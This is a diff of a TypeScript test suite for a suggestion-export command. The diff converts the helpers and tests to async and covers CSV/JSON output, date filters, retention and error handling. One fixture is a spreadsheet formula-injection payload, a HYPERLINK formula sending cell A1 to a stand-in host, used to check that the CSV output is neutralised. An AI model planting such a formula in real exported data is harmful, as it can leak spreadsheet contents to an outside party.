@@ -16,11 +16,11 @@ afterEach(() => temp.remove());
 const DAY_MS = 24 * 60 * 60 * 1000;
 
 /** Stores suggestions created at the given times in a database in the temp folder. */
-function seed(rows: [created: Date, suggestion: Partial<NewSuggestion>][]): void {
+async function seed(rows: [created: Date, suggestion: Partial<NewSuggestion>][]): Promise<void> {
   const db = openDb(temp.dir);
   const suggestions = createSuggestionRepository(db);
   for (const [created, suggestion] of rows) {
-    suggestions.add(
+    await suggestions.add(
       { name: 'N', phone_no: '0123456789', email: 'a@b.cd', message: 'M', ...suggestion },
       created,
     );
@@ -29,10 +29,10 @@ function seed(rows: [created: Date, suggestion: Partial<NewSuggestion>][]): void
 }
 
 /** The command on the temp folder's database, with its output collected. */
-function run(args: string[], env: Record<string, string> = {}) {
+async function run(args: string[], env: Record<string, string> = {}) {
   let out = '';
   let err = '';
-  const code = runSuggestionExport(args, { DATA_DIR: temp.dir, ...env }, temp.dir, {
+  const code = await runSuggestionExport(args, { DATA_DIR: temp.dir, ...env }, temp.dir, {
     out: { write: (text: string) => (out += text) },
     err: { write: (text: string) => (err += text) },
   });
@@ -45,12 +45,12 @@ describe('npm run suggestions', () => {
     return new Date(Date.UTC(day.getUTCFullYear(), day.getUTCMonth(), day.getUTCDate(), hour));
   };
 
-  it('prints every kept suggestion as CSV, oldest first, quoted where needed and safe to open', () => {
-    seed([
+  it('prints every kept suggestion as CSV, oldest first, quoted where needed and safe to open', async () => {
+    await seed([
       [recent(2), { name: 'Asha, "A."', message: 'line 1\nline 2', email: 'asha@school.in' }],
       [recent(3), { name: '=HYPERLINK("http://x.example/?"&A1)', phone_no: '+911234567', message: 'ગણિત' }],
     ]);
-    const { code, out, err } = run([]);
+    const { code, out, err } = await run([]);
     expect(code).toBe(0);
     const [older, newer] = [recent(3).toISOString(), recent(2).toISOString()];
     expect(out).toBe(
@@ -61,15 +61,15 @@ describe('npm run suggestions', () => {
     expect(err).toBe(`2 suggestions from ${path.join(temp.dir, DB_FILE_NAME)}\n`);
   });
 
-  it('prints JSON records, the days of --since and --until included whole', () => {
-    seed([
+  it('prints JSON records, the days of --since and --until included whole', async () => {
+    await seed([
       [recent(10), { name: 'too early' }],
       [recent(9, 0), { name: 'first hour of since' }],
       [recent(7, 23), { name: 'last hour of until' }],
       [recent(6, 0), { name: 'too late' }],
     ]);
     const day = (daysAgo: number) => recent(daysAgo).toISOString().slice(0, 10);
-    const { code, out } = run(['--format', 'json', '--since', day(9), '--until', day(7)]);
+    const { code, out } = await run(['--format', 'json', '--since', day(9), '--until', day(7)]);
     expect(code).toBe(0);
     const records = JSON.parse(out) as Record<string, unknown>[];
     expect(records.map((record) => record.name)).toEqual(['first hour of since', 'last hour of until']);
@@ -82,7 +82,7 @@ describe('npm run suggestions', () => {
       'message',
     ]);
 
-    const exact = run([
+    const exact = await run([
       '--format=json',
       '--since',
       recent(9, 0).toISOString(),
@@ -90,18 +90,18 @@ describe('npm run suggestions', () => {
       recent(9, 0).toISOString(),
     ]);
     expect((JSON.parse(exact.out) as unknown[]).length).toBe(1);
-    expect(run(['--format', 'json', '--since', day(1)]).out).toBe('[]\n');
+    expect((await run(['--format', 'json', '--since', day(1)])).out).toBe('[]\n');
   });
 
-  it('deletes what is past the retention before printing', () => {
-    seed([
+  it('deletes what is past the retention before printing', async () => {
+    await seed([
       [recent(40), { name: 'expired' }],
       [recent(20), { name: 'kept' }],
     ]);
-    const { out, err } = run(['--format', 'json'], { SUGGESTION_RETENTION_DAYS: '30' });
+    const { out, err } = await run(['--format', 'json'], { SUGGESTION_RETENTION_DAYS: '30' });
     expect((JSON.parse(out) as { name: string }[]).map((record) => record.name)).toEqual(['kept']);
     expect(err).toContain('Deleted 1 suggestion older than 30 days.');
-    expect(run(['--format', 'json']).out).not.toContain('expired');
+    expect((await run(['--format', 'json'])).out).not.toContain('expired');
   });
 
   it.each<[what: string, args: string[], message: RegExp]>([
@@ -115,25 +115,25 @@ describe('npm run suggestions', () => {
       /--since is after/,
     ],
     ['an unknown option', ['--all'], /Unknown option '--all'/],
-  ])('refuses %s with the usage', (_what, args, message) => {
-    seed([]);
-    const { code, out, err } = run(args);
+  ])('refuses %s with the usage', async (_what, args, message) => {
+    await seed([]);
+    const { code, out, err } = await run(args);
     expect(code).toBe(2);
     expect(out).toBe('');
     expect(err).toMatch(message);
     expect(err).toContain('Usage: npm run suggestions');
   });
 
-  it('refuses a data folder without a database rather than creating one', () => {
+  it('refuses a data folder without a database rather than creating one', async () => {
     const missing = path.join(temp.dir, 'elsewhere');
-    const { code, err } = run([], { DATA_DIR: missing });
+    const { code, err } = await run([], { DATA_DIR: missing });
     expect(code).toBe(1);
     expect(err).toContain(`No database at ${path.join(missing, DB_FILE_NAME)}`);
     expect(fs.existsSync(missing)).toBe(false);
   });
 
-  it('runs as a command, with DATA_DIR relative to the folder it was started from', () => {
-    seed([[recent(1), { name: 'from the command' }]]);
+  it('runs as a command, with DATA_DIR relative to the folder it was started from', async () => {
+    await seed([[recent(1), { name: 'from the command' }]]);
     const script = path.join(import.meta.dirname, 'suggestions.ts');
     const out = execFileSync(process.execPath, ['--import', 'tsx', script, '--format', 'json'], {
       cwd: import.meta.dirname,
